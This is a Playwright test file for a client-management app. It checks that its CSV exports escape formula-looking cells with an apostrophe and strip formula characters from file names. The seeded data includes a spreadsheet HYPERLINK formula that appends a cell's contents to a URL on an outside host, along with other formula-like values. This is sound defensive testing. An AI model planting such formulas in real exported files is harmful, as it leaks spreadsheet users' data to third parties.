import { readFileSync } from 'node:fs';
import { expect, test } from './fixtures';

// A client record typed to run as a spreadsheet formula comes out of both exports as text.
const NAME = '=HYPERLINK("http://x.ci/?"&A1,"Ouvrir")';

test.beforeEach(async ({ page, seedUser, signInAs }) => {
  const user = await seedUser();
  await page.addInitScript(
    ([userId, company]) => {
      if (localStorage.getItem('tq_clients') !== null) return;
      localStorage.setItem(
        'tq_clients',
        JSON.stringify([
          { id: 'cli-f', userId, company_name: company, contact_name: '-2+3', phone: '+2250707070707', email: '@x' },
        ]),
      );
      localStorage.setItem(
        'tq_processed_bls',
        JSON.stringify([
          {
            id: 'pbl-f',
            userId,
            blNumber: '@SUM(A1:A9)',
            clientId: 'cli-f',
            clientName: company,
            documentsUsed: [],
            generatedDocs: [],
            formData: {},
            dossierId: null,
            status: '',
            createdAt: '2025-02-02T10:00:00.000Z',
          },
        ]),
      );
    },
    [user.row.id, NAME] as const,
  );
  await signInAs(page, user);
  await page.goto('/#/dashboard/clients');
});

async function read(file: import('@playwright/test').Download) {
  const bytes = readFileSync((await file.path()) as string);
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  return bytes.subarray(3).toString('utf8').split('\n');
}

test('the client export quotes formula-looking cells behind an apostrophe', async ({ page }) => {
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: '⬇ Exporter CSV' }).click();
  const [header, row] = await read(await download);
  expect(header).toBe('Société,Contact,Téléphone,Email,Adresse,Ville,Pays,NIF,BLs traités,Dernier BL,Date création');
  expect(row.startsWith(`"'=HYPERLINK(""http://x.ci/?""&A1,""Ouvrir"")","'-2+3","'+2250707070707","'@x","`)).toBe(true);
  await expect(page.locator('.toast', { hasText: 'Export CSV téléchargé (1 clients)' })).toBeVisible();
});

test("a client's BL export does the same, under a file name without formula characters", async ({ page }) => {
  await page.locator('#clients-list .client-card', { hasText: 'HYPERLINK' }).getByTitle('Fiche détail').click();
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: '⬇ CSV' }).click();
  const file = await download;
  expect(file.suggestedFilename()).toMatch(/^bls-HYPERLINK[^=+@"]*-\d{4}-\d{2}-\d{2}\.csv$/);
  const [header, row] = await read(file);
  expect(header).toBe('N° BL,Date,Documents utilisés,Statut');
  expect(row.startsWith(`"'@SUM(A1:A9)","`)).toBe(true);
  expect(row.endsWith('"active"')).toBe(true);
});
